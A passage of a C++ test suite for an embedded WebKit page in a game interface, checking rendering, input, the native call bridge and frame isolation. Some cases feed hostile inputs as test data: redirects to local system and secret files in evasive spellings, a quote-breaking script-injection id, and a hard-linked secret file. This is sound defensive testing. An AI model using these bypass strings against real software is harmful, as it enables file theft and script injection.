    director->setContentScaleFactor(1.0f);
    director->setOpenGLView(&view);
    static_cast<CCGLRenderer*>(director->getRenderer())->setClearsFrame(false);
    CCScene* scene = CCScene::node();
    scene->addChild(CCLayerColor::layerWithColor(
        ccc4(kSceneColor[0], kSceneColor[1], kSceneColor[2], 255)));
    director->runWithScene(scene);

    sHandler->setPageGLView(&view);
    sHandler->createBrowserTexture(kWidth, kHeight);
    waitForPaints();
    EXPECT_TRUE(sLastPaintTaken);

    sHandler->drawBrowserOverlay();
    director->tick(0);
    const Frame frame = readFrame(view);
    expectColor(frame.at(150, 20), kPageColor, "page, above the board");
    expectColor(frame.at(20, 140), kPageColor, "page, left of the board");
    expectColor(frame.at(kBoardX + 5, kBoardY + 5), kSceneColor, "board");
    expectColor(frame.at(kBoardX + kBoardWidth - 2, kBoardY + kBoardHeight - 2), kSceneColor,
                "board's far corner");

    // A game opening: the loading screen over the board's rectangle.
    CCFileUtils::setResourcePath((sFolder / "data/").string());
    sHandler->setLoadingOverlayShown(true);
    sHandler->showLoadingScreen("Loading...", "Tarnwick Serif",
                                PageRect{kBoardX, kBoardY, kBoardWidth, kBoardHeight}, 2);
    sHandler->drawBrowserOverlay();
    sHandler->drawLoadingScreen();
    const Frame loading = readFrame(view);
    expectColor(loading.at(kBoardX + 40, kBoardY + 50), kLoadingColor, "loading screen");
    expectColor(loading.at(150, 20), kPageColor, "page beside the loading screen");
    sHandler->setLoadingOverlayShown(false);
    sHandler->releaseLoadingScreen();
    CCFileUtils::setResourcePath("");

    sHandler->setPageGLView(nullptr);
    director->purgeDirector();
}

TEST_F(OffscreenPageTest, ASmallChangeIsPaintedAloneAndReachesTheFrame) {
    waitForLoad();
    PageWindow shown(kWidth, kHeight);
    ASSERT_TRUE(shown.ready) << SDL_GetError();
    CCEGLView& view = shown.view;
    sHandler->setPageGLView(&view);
    sHandler->createBrowserTexture(kWidth, kHeight);
    waitForPaints();
    sHandler->drawBrowserOverlay();
    // What earlier tests left drawing (a resize, a caret, a settled paint's
    // deadline) comes first: a second without a paint, which a machine with
    // every core busy needs.
    const auto waitForQuiet = [] {
        auto quietSince = std::chrono::steady_clock::now();
        size_t seen = sPaintedRects.size();
        return pumpUntil([&] {
            if (sPaintedRects.size() != seen) {
                seen = sPaintedRects.size();
                quietSince = std::chrono::steady_clock::now();
            }
            return std::chrono::steady_clock::now() - quietSince > std::chrono::milliseconds(1000);
        });
    };
    const auto squareCovered = [] {
        return std::any_of(sPaintedRects.begin(), sPaintedRects.end(), [](const PageRect& r) {
            return r.left <= 150 && r.top <= 100 && r.left + r.width >= 162 &&
                   r.top + r.height >= 112;
        });
    };
    const auto paintedNearTheSquare = [] {
        return std::all_of(sPaintedRects.begin(), sPaintedRects.end(), [](const PageRect& r) {
            return r.left >= 140 && r.top >= 90 && r.left + r.width <= 172 &&
                   r.top + r.height <= 122;
        });
    };

    // A 12-pixel square appears near the page's bottom-right corner. On a
    // machine with every core busy the web engine now and then renews its
    // whole view of its own accord, and a change that meets that renewal
    // comes as a paint of the whole page: the square is then taken away and
    // shown again after a quiet second, a few times at most. A paint that
    // widened the engine's small areas would be whole every time.
    constexpr int kTries = 4;
    std::string paintsSeen;
    bool paintedAlone = false;
    for (int tries = 0; tries < kTries && !paintedAlone; ++tries) {
        if (tries > 0)
            evaluate("(function () { document.getElementById('square').remove(); return 1; })()");
        ASSERT_TRUE(waitForQuiet());
        sPaintedRects.clear();
        evaluate("(function () { var d = document.createElement('div'); d.id = 'square';"
                 " d.style.cssText = 'position:absolute;left:150px;top:100px;width:12px;"
                 "height:12px;background:rgb(250,220,30)';"
                 " document.body.appendChild(d); return 1; })()");
        ASSERT_TRUE(pumpUntil(squareCovered));
        paintedAlone = paintedNearTheSquare();
        for (const PageRect& rect : sPaintedRects)
            paintsSeen += " (" + std::to_string(rect.left) + "," + std::to_string(rect.top) + " " +
                          std::to_string(rect.width) + "x" + std::to_string(rect.height) + ")";
        paintsSeen += " |";
    }
    EXPECT_TRUE(paintedAlone) << "the areas painted after each try:" << paintsSeen;
    EXPECT_TRUE(sLastPaintTaken);

    sHandler->drawBrowserOverlay();
    const Frame frame = readFrame(view);
    const uint8_t square[3] = {250, 220, 30};
    expectColor(frame.at(155, 105), square, "the new square");
    expectColor(frame.at(145, 105), kPageColor, "beside the square");
    expectColor(frame.at(20, 140), kPageColor, "far from the square");

    // A settled paint holds what a statement just did.
    evaluate("(function () { document.getElementById('square').style.background ="
             " 'rgb(20,200,230)'; return 1; })()");
    waitForPaints();
    sHandler->drawBrowserOverlay();
    const uint8_t recoloured[3] = {20, 200, 230};
    expectColor(readFrame(view).at(155, 105), recoloured, "the square, recoloured");
    evaluate("(function () { document.getElementById('square').remove(); return 1; })()");
}

TEST_F(OffscreenPageTest, ASettledPaintAskedJustBeforeAReloadStillComes) {
    waitForLoad();
    const int settled = sPage->settledPaintCount();
    sPage->requestSettledPaint();
    sPage->reload(); // the document that would answer goes
    EXPECT_TRUE(pumpUntil([settled] { return sPage->settledPaintCount() > settled; }));
    waitForLoad();
}

TEST_F(OffscreenPageTest, APaintOfAnotherSizeIsSkipped) {
    waitForLoad();
    sHandler->createBrowserTexture(kWidth, kHeight);
    sPage->setViewSize(kWidth + 10, kHeight);
    ASSERT_TRUE(pumpUntil([] { return sLastPaintWidth == kWidth + 10; }));
    EXPECT_FALSE(sLastPaintTaken);
    sPage->setViewSize(kWidth, kHeight);
    ASSERT_TRUE(pumpUntil([] { return sLastPaintWidth == kWidth; }));
    EXPECT_TRUE(sLastPaintTaken);
}

TEST_F(OffscreenPageTest, AClickRunsTheButtonsHandlerAndTypedTextReachesTheInput) {
    waitForLoad();
    waitForPaints(); // laid out
    SDL_Event focus{};
    focus.type = SDL_WINDOWEVENT;
    focus.window.event = SDL_WINDOWEVENT_FOCUS_GAINED;
    handle(focus);
    click(40, 25);
    EXPECT_TRUE(pumpUntil([] { return evaluate("String(window.clicked)") == "1"; }));

    click(50, 70);
    SDL_Event text{};
    text.type = SDL_TEXTINPUT;
    std::strcpy(text.text.text, "hé!");
    handle(text);
    EXPECT_TRUE(pumpUntil([] {
        return evaluate("document.getElementById('field').value") == "hé!";
    })) << evaluate("document.getElementById('field').value");
}

TEST_F(OffscreenPageTest, AStatementFromAWorkerThreadRunsAtTheNextPump) {
    waitForLoad();
    std::thread worker([] { runPageStatement("window.fromWorker = 7;"); });
    worker.join();
    EXPECT_TRUE(pumpUntil([] { return evaluate("String(window.fromWorker)") == "7"; }));
}

TEST_F(OffscreenPageTest, TheCallRoadAnswersSynchronously) {
    waitForLoad();
    setBridgeDispatcher([](const std::string& function,
                           const nlohmann::json& arguments) -> std::optional<nlohmann::json> {
        if (function != "anything")
            return std::nullopt;
        return nlohmann::json{{"got", arguments}};
    });
    EXPECT_EQ(evaluate("JSON.stringify(cef.uiapp.anything(1, 'x'))"), R"({"got":[1,"x"]})");
    EXPECT_EQ(evaluate("typeof cef.uiapp.somethingElse()"), "undefined");
}

TEST_F(OffscreenPageTest, AForeignPageInAFrameReachesNeitherTheNativeSideNorOurFrame) {
    waitForLoad();
    resetRefusalLog();
    std::vector<std::string> calls;
    setBridgeDispatcher([&calls](const std::string& function,
                                 const nlohmann::json& arguments) -> std::optional<nlohmann::json> {
        calls.push_back(function + arguments.dump());
        return nlohmann::json("native");
    });
    ::testing::internal::CaptureStderr();
    addFrame("http://127.0.0.1:" + std::to_string(sSitePort) + "/frame.html", true);
    ASSERT_TRUE(pumpUntil([] { return evaluate("typeof window.frameReport") == "string"; }));
    const nlohmann::json report = nlohmann::json::parse(evaluate("window.frameReport"));
    const std::string log = ::testing::internal::GetCapturedStderr();
    removeFrame();
    setBridgeDispatcher({});

    EXPECT_EQ(report["namespace"], "undefined");
    // Our scheme is out of the foreign page's reach: no request of it, the
    // native road's and 16 MB ones among them, leaves the page's process.
    EXPECT_EQ(report["call"], "refused");
    EXPECT_EQ(report["topNamespace"], "refused");
    EXPECT_EQ(report["topDocument"], "refused");
    EXPECT_EQ(report["localFile"], "refused");
    EXPECT_EQ(report["schemeFile"], "refused");
    EXPECT_EQ(report["bigRequest"], "refused");
    EXPECT_EQ(report["images"], "0 of 300");
    EXPECT_TRUE(calls.empty()) << calls.front();
    EXPECT_EQ(log.find("bridge:"), std::string::npos) << log;
    EXPECT_EQ(log.find("scheme:"), std::string::npos) << log;

    // Our page itself still gets the image the flood asked for.
    EXPECT_EQ(evaluate("(function () { var r = new XMLHttpRequest();"
                       " r.open('GET', 'tarnwick://data/Background.png', false);"
                       " r.send(null); return r.status; })()"),
              "200");
}

TEST_F(OffscreenPageTest, NoWindowButOurPageIsEverMadeAndNewsLinksGoToTheDesktopsBrowser) {
    waitForLoad();
    waitForPaints(); // laid out
    resetRefusalLog();
    int calls = 0;
    countCalls(calls);
    std::vector<std::string> opened;
    setLinkOpener([&opened](const std::string& address) { opened.push_back(address); });
    GList* before = gtk_window_list_toplevels();
    const unsigned windows = g_list_length(before);
    g_list_free(before);
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);

    addFrame(site + "/news.html", true);
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    ::testing::internal::CaptureStderr();
    click(30, 15); // the link
    ASSERT_TRUE(pumpUntil([&opened] { return !opened.empty(); }));
    click(30, 55); // our own page, in a window
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "ours null"; }));
    click(30, 95); // a page of the web, in a window
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "web null"; }));
    const std::string log = ::testing::internal::GetCapturedStderr();
    removeFrame();
    setBridgeDispatcher({});
    setLinkOpener({});

    EXPECT_EQ(opened, (std::vector<std::string>{site + "/elsewhere.html", site + "/other.html"}));
    GList* after = gtk_window_list_toplevels();
    EXPECT_EQ(g_list_length(after), windows);
    g_list_free(after);
    EXPECT_EQ(calls, 0);
    EXPECT_EQ(log.find("bridge:"), std::string::npos) << log;
}

TEST_F(OffscreenPageTest, OneClickOpensAtMostOneOutsideAddress) {
    waitForLoad();
    waitForPaints(); // laid out
    resetRefusalLog();
    std::vector<std::string> opened;
    setLinkOpener([&opened](const std::string& address) { opened.push_back(address); });
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addFrame(site + "/news.html", true);
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    ::testing::internal::CaptureStderr();
    // Fifty windows from one handler; a handler that clicks itself 100
    // times, then opens more from timers.
    click(100, 15);
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "many null"; }));
    click(100, 55);
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "self done"; }));
    const std::string log = ::testing::internal::GetCapturedStderr();
    removeFrame();
    setLinkOpener({});

    EXPECT_EQ(opened, (std::vector<std::string>{site + "/many0", site + "/self0"}));
    EXPECT_EQ(log, "page: refused the further windows of one click\n"
                   "page: refused the further windows of one click\n");
}

TEST_F(OffscreenPageTest, ANewsPageStoresNothingAndWritesNothingOutsideThePagesFolder) {
    waitForLoad();
    const uint64_t before = bytesOutside("tarnwick-");
    // It fills and offers 128 MB: minutes on a machine with every core busy,
    // in which its main thread spends seconds of processor time without
    // coming back to answer, as a hung page does. This case is about what it
    // stores, so the watch waits far longer than its default.
    sPage->setHangBound(600'000);
    const std::unique_ptr<void, void (*)(void*)> boundGoes(
        sPage, [](void*) { sPage->setHangBound(OffscreenPage::kHangBoundMs); });
    addFrame("http://127.0.0.1:" + std::to_string(sSitePort) + "/hoard.html", true);
    // The frame goes even when the case fails: the next cases find their own.
    const std::unique_ptr<void, void (*)(void*)> frameGoes(sPage, [](void*) { removeFrame(); });
    ASSERT_TRUE(pumpUntil([] { return evaluate("typeof window.frameReport") == "string"; },
                          std::chrono::seconds(300)));
    const nlohmann::json report = nlohmann::json::parse(evaluate("window.frameReport"));
    EXPECT_EQ(report["cache"], "refused");
    EXPECT_EQ(report["serviceWorker"], "refused");
    EXPECT_EQ(report["indexedDB"], "refused");
    // Its blobs it may keep and read while it lives.
    EXPECT_EQ(report["blobURL"], std::to_string(32 << 20));
    EXPECT_EQ(bytesOutside("tarnwick-"), before) << filesOutside();
}

// A news page whose script waits on slow requests, one after another,
// without end: its web process's main thread spends little processor time,
// yet our page never answers again. The watch ends the process once a ping
// has waited twelve hang bounds (shortened here), and the page's handler
// hears that it hung.
TEST_F(OffscreenPageTest, ANewsPageWaitingOnRequestsWithoutEndIsEndedAsHung) {
    waitForLoad();
    std::optional<OffscreenPage::ProcessStop> stop;
    sPage->setProcessGoneHandler([&stop](OffscreenPage::ProcessStop s) { stop = s; });
    sPage->setHangBound(500);
    addFrame("http://127.0.0.1:" + std::to_string(sSitePort) + "/waiting.html", true);
    // Its main thread spends a few milliseconds a request, far from the
    // processor time the bound allows in that while.
    EXPECT_TRUE(pumpUntil([&stop] { return stop.has_value(); }, std::chrono::seconds(30)));
    EXPECT_EQ(stop, std::optional{OffscreenPage::ProcessStop::kHung});
    comeBackAfterAnEndedProcess(stop.has_value());
}

// A news page that never answers again, with the bound of time at work set
// beyond reach (as for a page that works for minutes): the watch's last rule
// alone ends its process, once a ping has waited the longest wait
// (shortened here), whatever the page spent; the page's handler hears that
// it hung.
TEST_F(OffscreenPageTest, APingUnansweredForTheLongestWaitEndsTheProcessWhateverItSpent) {
    waitForLoad();
    std::optional<OffscreenPage::ProcessStop> stop;
    sPage->setProcessGoneHandler([&stop](OffscreenPage::ProcessStop s) { stop = s; });
    sPage->setHangBound(600'000);
    sPage->setLongestWait(3000);
    addFrame("http://127.0.0.1:" + std::to_string(sSitePort) + "/loop.html", true);
    EXPECT_TRUE(pumpUntil([&stop] { return stop.has_value(); }, std::chrono::seconds(60)));
    EXPECT_EQ(stop, std::optional{OffscreenPage::ProcessStop::kHung});
    comeBackAfterAnEndedProcess(stop.has_value());
}

// A site redirecting the news frame, or a frame within it, out of the web
// (to a local file in any spelling, to our own scheme), by every redirect
// status: the redirect is refused and logged, the frame shows nothing of
// where it pointed, and the page's web process lives on. A redirect within
// the web is followed.
TEST_F(OffscreenPageTest, ARedirectOutOfTheWebIsRefusedAndThePageLivesOn) {
    waitForLoad();
    const int processEnds = sProcessEnds;
    const std::string secret = "file://" + (sFolder / "secret.txt").string();
    struct Case {
        bool nested;
        int status;
        std::string to;
    };
    const std::vector<Case> cases = {
        {false, 302, "file:///etc/hostname"},
        {false, 301, secret},
        {false, 303, secret},
        {false, 307, secret},
        {false, 308, secret},
        {false, 302, "FILE:///etc/hostname"},
        {false, 302, "file:/etc/hostname"},
        {false, 302, "file://localhost/etc/hostname"},
        {false, 302, " \tfi\tle:///etc/hostname "},
        {false, 302, "tarnwick://app/Test.html"},
        {true, 302, "file:///etc/hostname"},
        {true, 307, "File:" + secret.substr(5)},
        {true, 302, "tarnwick://data/Background.png"},
    };
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    const std::string refused =
        "page: refused a site's redirect to an address that is not http or https";
    for (const Case& c : cases) {
        SCOPED_TRACE((c.nested ? "a frame in the news, " : "the news frame, ") +
                     std::to_string(c.status) + " to " + c.to);
        resetRefusalLog();
        const std::string query = httplib::detail::params_to_query_str(
            {{"code", std::to_string(c.status)}, {"to", c.to}});
        // The refusal reaches the log at a pump of its own, before or after
        // the frame's load: the case waits for both, so that no line of it
        // is left to the next.
        const StderrLines log;
        addFrame(site + (c.nested ? "/nest?" : "/redirect?") + query, true);
        EXPECT_TRUE(pumpUntil([&c, &log] {
            return !log.naming("redirect").empty() &&
                   (c.nested ? evaluate("String(window.frameReport)") == "nested loaded"
                             : evaluate("String(window.probeLoaded)") == "1");
        }));
        EXPECT_EQ(log.naming("redirect"), std::vector<std::string>{refused});
        EXPECT_EQ(evaluate("String(window.frameReport)"), c.nested ? "nested loaded" : "undefined");
        removeFrame();
    }
    // Within the web, relative or not, a redirect is followed, and nothing
    // is refused.
    for (const std::string& to : {site + "/followed", std::string("/followed")}) {
        const StderrLines log;
        addFrame(site + "/redirect?" +
                     httplib::detail::params_to_query_str({{"code", "302"}, {"to", to}}),
                 true);
        EXPECT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "followed"; }))
            << to;
        EXPECT_EQ(log.naming("redirect"), std::vector<std::string>{}) << to;
        removeFrame();
    }
    EXPECT_EQ(sProcessEnds, processEnds);
    EXPECT_EQ(evaluate("document.title.length >= 0"), "true");
}

// A site's reply beyond the bound never reaches the page whole: the frame
// gets an empty error, the refusal is logged, and the page goes on.
TEST_F(OffscreenPageTest, ASitesReplyBeyondTheBoundIsRefused) {
    waitForLoad();
    resetRefusalLog();
    const StderrLines log;
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addFrame(site + "/huge", true);
    EXPECT_TRUE(pumpUntil([&log] {
        return !log.naming("larger").empty() && evaluate("String(window.probeLoaded)") == "1";
    }));
    removeFrame();
    EXPECT_EQ(log.naming("refused"),
              std::vector<std::string>{"page: refused a site's reply larger than the bound"});
    EXPECT_EQ(evaluate("document.title.length >= 0"), "true");
}

TEST_F(OffscreenPageTest, AFileOfTheDataFolderIsNoPageAndReadsNothingOfOurs) {
    waitForLoad();
    // A page placed in the data folder, framed: shown as the text it is,
    // its script never runs (it would post what it read of our page).
    addFrame("tarnwick://data/evil.html");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    EXPECT_EQ(evaluate("String(window.frameReport)"), "undefined");
    removeFrame();

    // Each file goes out with the type of its extension (those of the data
    // folder, another origin, as the scheme's table says).
    evaluate("window.types = {}; ['tarnwick://app/Test.html', 'tarnwick://app/GameLayout.css',"
             " 'tarnwick://app/jquery.min.js', 'tarnwick://app/UI/LoadingScreen_Full.png',"
             " 'tarnwick://app/Settings.js'].forEach(function (address) {"
             "  var r = new XMLHttpRequest(); r.open('GET', address); r.responseType = 'blob';"
             "  r.onloadend = function () {"
             "    window.types[address] = r.response ? r.response.type : 'status ' + r.status; };"
             "  r.send(); });"
             " 1");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(Object.keys(window.types).length)") == "5"; }))
        << evaluate("JSON.stringify(window.types)");
    EXPECT_EQ(nlohmann::json::parse(evaluate("JSON.stringify(window.types)")),
              (nlohmann::json{{"tarnwick://app/Test.html", "text/html"},
                              {"tarnwick://app/GameLayout.css", "text/css"},
                              {"tarnwick://app/jquery.min.js", "application/javascript"},
                              {"tarnwick://app/UI/LoadingScreen_Full.png", "image/png"},
                              {"tarnwick://app/Settings.js", "application/javascript"}}));
}

TEST_F(OffscreenPageTest, AFileBeyondTheBoundOrOfTwoNamesIsNotServed) {
    waitForLoad();
    namespace fs = std::filesystem;
    std::ofstream(sFolder / "data/huge.png").flush();
    fs::resize_file(sFolder / "data/huge.png", kSchemeMaxFileBytes + 1);
    fs::create_hard_link(sFolder / "secret.txt", sFolder / "data/linked.png");
    for (const char* address : {"tarnwick://data/huge.png", "tarnwick://data/linked.png"})
        EXPECT_EQ(evaluate(std::string("(function () { var r = new XMLHttpRequest(); r.open('GET', '") +
                           address +
                           "', false); r.send(null); return r.status + ' ' + r.responseText.length;"
                           " })()"),
                  "404 0")
            << address;
    fs::remove(sFolder / "data/huge.png");
    fs::remove(sFolder / "data/linked.png");
}

// Our page asking for many files at once gets every one and every refusal,
// a few at a time, and a native call made amid them is answered.
TEST_F(OffscreenPageTest, AFloodOfOurPagesFilesIsServedWholeInTurns) {
    waitForLoad();
    namespace fs = std::filesystem;
    constexpr int kFiles = 300;
    fs::create_directories(sFolder / "data/flood");
    for (int i = 0; i < kFiles; ++i)
        fs::create_symlink("../Background.png", sFolder / ("data/flood/" + std::to_string(i) + ".png"));
    int calls = 0;
    countCalls(calls);
    EXPECT_EQ(evaluate("(function () { window.flood = {loaded: 0, failed: 0};"
                       " for (var i = 0; i < " + std::to_string(kFiles) + "; i++) {"
                       "  var image = new Image();"
                       "  image.onload = function () { window.flood.loaded++; };"
                       "  image.onerror = function () { window.flood.failed++; };"
                       "  image.src = 'tarnwick://data/flood/' + i + '.png';"
                       "  if (i % 3 == 0) { var missing = new Image(); missing.onerror = function () {"
                       "   window.flood.failed++; }; missing.src = 'tarnwick://data/none' + i + '.png'; } }"
                       " return cef.uiapp.anything(); })()"),
              "1");
    EXPECT_TRUE(pumpUntil([] {
        return evaluate("window.flood.loaded + ' ' + window.flood.failed") ==
               std::to_string(kFiles) + " " + std::to_string(kFiles / 3);
    })) << evaluate("JSON.stringify(window.flood)");
    EXPECT_EQ(calls, 1);
    setBridgeDispatcher({});
    fs::remove_all(sFolder / "data/flood");
}

TEST_F(OffscreenPageTest, APageLoopingOnRefusedCallsWritesAFewLinesAndACount) {
    waitForLoad();
    uint64_t now = 1000;
    setRefusalLogClock([&now] { return now; });
    resetRefusalLog();
    ::testing::internal::CaptureStderr();
    EXPECT_EQ(evaluate("(function () { for (var i = 0; i < 500; i++) {"
                       " var r = new XMLHttpRequest();"
                       " r.open('GET', 'tarnwick://app/bridge/anything?%5B%5D', false);"
                       " r.send(null); } return 1; })()"),
              "1");
    now += kRefusalWindowMs;
    sPage->pump();
    const std::string log = ::testing::internal::GetCapturedStderr();
    setRefusalLogClock({});
    resetRefusalLog();
    std::string expected;
    for (int i = 0; i < kRefusalBurst; ++i)
        expected += "bridge: refused a call that did not come from the interface page\n";
    expected += "refused " + std::to_string(500 - kRefusalBurst) +
                " more page requests in 5 s without a line each\n";
    EXPECT_EQ(log, expected);
}

TEST_F(OffscreenPageTest, OnlyTheTopFrameOfOurPageHoldsTheCallRoad) {
    waitForLoad();
    int calls = 0;
    countCalls(calls);
    EXPECT_EQ(evaluate("String(cef.uiapp.anything())"), "1");
    EXPECT_EQ(calls, 1);

    // Our own page in a frame of itself: same origin, still no road.
    addFrame("tarnwick://app/Test.html");
    ASSERT_TRUE(pumpUntil([] {
        return evaluate("String(document.getElementById('probe').contentDocument &&"
                        " document.getElementById('probe').contentDocument.readyState)") ==
               "complete";
    }));
    EXPECT_EQ(evaluate("typeof document.getElementById('probe').contentWindow.cef"), "undefined");
    removeFrame();

    // A call of the road without the run's secret, made by hand.
    ::testing::internal::CaptureStderr();
    EXPECT_EQ(evaluate("(function () { var r = new XMLHttpRequest();"
                       " r.open('GET', 'tarnwick://app/bridge/anything?%5B%5D', false);"
                       " r.send(null); return r.responseText; })()"),
              "{}");
    const std::string log = ::testing::internal::GetCapturedStderr();
    EXPECT_EQ(calls, 1);
    EXPECT_NE(log.find("bridge: refused a call that did not come from the interface page\n"),
              std::string::npos)
        << log;

    // No reply of the scheme invites other origins to read it.
    for (const char* address : {"tarnwick://app/Test.html", "tarnwick://data/Background.png",
                                "tarnwick://app/bridge/anything?%5B%5D"})
        EXPECT_EQ(evaluate(std::string("(function () { var r = new XMLHttpRequest(); r.open('GET', '") +
                           address +
                           "', false); r.send(null); return r.status + ' ' +"
                           " r.getResponseHeader('Access-Control-Allow-Origin'); })()"),
                  "200 null")
            << address;

    // Our own top frame reads no local file either.
    EXPECT_EQ(evaluate("(function () { try { var r = new XMLHttpRequest();"
                       " r.open('GET', 'file://" +
                       (sFolder / "secret.txt").string() +
                       "', false); r.send(null); return r.responseText; }"
                       " catch (e) { return 'refused'; } })()"),
              "refused");
    setBridgeDispatcher({});
}

TEST_F(OffscreenPageTest, AFocusElementIdRunsNoScriptInTheMainFrame) {
    waitForLoad();
    const std::string id = "x'); window.ran = 1; ('</script>\\";
    sHandler->setFocusElement(id);
    sHandler->setGameViewShown(true);
    sHandler->focusPageElement();
    sHandler->setGameViewShown(false);
    sHandler->setFocusElement("");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.focused)") == "1"; }));
    EXPECT_EQ(evaluate("window.selected"), "#" + id);
    EXPECT_EQ(evaluate("typeof window.ran"), "undefined");
}

TEST_F(OffscreenPageTest, AMegabyteArgumentIsRefusedAndThePageGoesOn) {
    waitForLoad();
    resetRefusalLog();
    int calls = 0;
    countCalls(calls);
    for (const char* size : {"1 << 20", "16 << 20"}) {
        ::testing::internal::CaptureStderr();
        EXPECT_EQ(evaluate(std::string("typeof cef.uiapp.displayError('x'.repeat(") + size + "))"),
                  "undefined");
        const std::string log = ::testing::internal::GetCapturedStderr();
        EXPECT_EQ(calls, 0);
        EXPECT_EQ(log, "bridge: refused a call of displayError: its arguments are beyond the "
                       "bounds\n")
            << size;
    }
    EXPECT_EQ(evaluate("String(cef.uiapp.displayError('short'))"), "1");
    EXPECT_EQ(calls, 1);
    setBridgeDispatcher({});
}

// An address of megabytes made by our page's script, by any of its roads,
// leaves the page as the refused address: the scheme answers it 404 with a
// line, and the page goes on (a call whose address is long but within the
// bound still goes through).
TEST_F(OffscreenPageTest, AnAddressOfMegabytesNeverLeavesOurPage) {
    waitForLoad();
    resetRefusalLog();
    int calls = 0;
    countCalls(calls);
    evaluate("window.longAddress = 'tarnwick://app/x.png?' + 'x'.repeat(16 << 20);"
             " window.wideAddress = 'tarnwick://app/x.png?' + '\\u00e9'.repeat(60000); 1");
    const struct {
        const char* road;
        const char* script; // sets window.roadReport to "<outcome> <the address sent>"
        const char* outcome;
    } roads[] = {
        {"a waited request",
         "var r = new XMLHttpRequest(); r.open('GET', window.longAddress, false); r.send(null);"
         " window.roadReport = r.status + ' ' + r.responseURL;",
         "404"},
        {"an image's source",
         "var i = new Image(); i.onerror = function () { window.roadReport = 'failed ' + i.src; };"
         " i.src = window.longAddress;",
         "failed"},
        {"an attribute, its escapes counted",
         "var i = document.createElement('img');"
         " i.onerror = function () { window.roadReport = 'failed ' + i.src; };"
         " i.setAttribute('src', window.wideAddress);",
         "failed"},
        {"a fetch",
         "fetch(window.longAddress).then(function (r) {"
         " window.roadReport = r.status + ' ' + r.url; });",
         "404"},
    };
    for (const auto& road : roads) {
        ::testing::internal::CaptureStderr();
        evaluate(std::string("window.roadReport = undefined; ") + road.script + " 1");
        const bool answered =
            pumpUntil([] { return evaluate("typeof window.roadReport") == "string"; });
        const std::string log = ::testing::internal::GetCapturedStderr();
        ASSERT_TRUE(answered) << road.road;
        // The address sent, named when it is the refused one, else its start.
        EXPECT_EQ(evaluate(std::string("(function (r) { var at = r.indexOf(' '), sent = r.slice(at + 1);"
                                       " return r.slice(0, at) + ' ' + (sent === '") +
                           kRefusedUrlAddress +
                           "' ? 'the refused address' : sent.slice(0, 60)); })(window.roadReport)"),
                  std::string(road.outcome) + " the refused address")
            << road.road;
        EXPECT_EQ(log, "page: refused a request of an address over " +
                           std::to_string(kSchemeMaxUrlBytes) + " bytes\n")
            << road.road;
    }
    EXPECT_EQ(evaluate("String(cef.uiapp.displayError('\\u00e9'.repeat(5000)))"), "1");
    EXPECT_EQ(calls, 1);
    setBridgeDispatcher({});
    evaluate("window.longAddress = window.wideAddress = undefined; 1");
}

TEST_F(OffscreenPageTest, TheInterfacePageGetsItsScriptsStylesAndRoadFromTheScheme) {
    waitForLoad();
    sPage->loadInterfacePage("GameLayoutLarge.html");
    waitForLoad();
    EXPECT_EQ(evaluate("location.href"), "tarnwick://app/GameLayoutLarge.html");
    EXPECT_EQ(evaluate("typeof jQuery + ' ' + typeof navigateTo + ' ' + typeof cef.uiapp"),
              "function function object");
    // A rule of GameLayout.css took.
    EXPECT_EQ(evaluate("getComputedStyle(document.getElementById('BackgroundFrame')).position"),
              "absolute");
    // The news frame is sandboxed: no way to move our top frame.
    EXPECT_EQ(evaluate("document.getElementById('NewsFrame').sandbox.contains('allow-top-navigation')"),
              "false");
    sPage->loadInterfacePage("Test.html");
    waitForLoad();
}

// Every signal of the web view (of the engine's own types) is either
// handled by the page or known to open nothing: a new engine version's
// signal that could show a dialog, a menu or a window fails here until it
// is handled or judged harmless.
TEST_F(OffscreenPageTest, EverySignalOfTheViewIsHandledOrOpensNothing) {
    const std::set<std::string> opensNothing = {
        // Loads and the view's life; a window's later steps (never made).
        "load-changed", "load-failed", "load-failed-with-tls-errors", "ready-to-show",
        "run-as-modal", "close", "web-process-crashed", "web-process-terminated",
        "resource-load-started", "insecure-content-detected", "mouse-target-changed",
        // Decisions and notices with nothing to show of their own.
        "decide-policy", "submit-form", "context-menu-dismissed", "leave-fullscreen",
        "user-message-received", "query-permission-state"};
    WebKitWebView* view = sPage->webView();
    std::vector<std::string> open;
    int listed = 0;
    for (GType type = G_OBJECT_TYPE(view);
         type != 0 && std::string_view(g_type_name(type)).starts_with("WebKit");
         type = g_type_parent(type)) {
        guint count = 0;
        guint* ids = g_signal_list_ids(type, &count);
        for (guint i = 0; i < count; ++i) {
            ++listed;
            const std::string name = g_signal_name(ids[i]);
            if (!opensNothing.contains(name) && !g_signal_has_handler_pending(view, ids[i], 0, FALSE))
                open.push_back(name);
        }
        g_free(ids);
    }
    EXPECT_GE(listed, 28);
    // The toolkit's drag signals of the view: a drag out of it would make
    // a window of its picture on the desktop, and a drop would bring
    // anything into the page. Only the end of a drag and a drag leaving
    // the view end what a drag left.
    const std::set<std::string> dragsEndNothing = {"drag-end", "drag-leave"};
    int drags = 0;
    guint count = 0;
    guint* ids = g_signal_list_ids(GTK_TYPE_WIDGET, &count);
    for (guint i = 0; i < count; ++i) {
        const std::string name = g_signal_name(ids[i]);
        if (!name.starts_with("drag-"))
            continue;
        ++drags;
        if (!dragsEndNothing.contains(name) && !g_signal_has_handler_pending(view, ids[i], 0, FALSE))
            open.push_back(name);
    }
    g_free(ids);
    EXPECT_GE(drags, 9);
    EXPECT_TRUE(open.empty()) << "neither handled nor known to open nothing: " << open.front();
}

// A site in the news frame asks for the engine's dialogs, menus and
// windows, as the player's clicks would open them: each is refused with one
// line, no window shows on the screen, and the menus still answer a click.
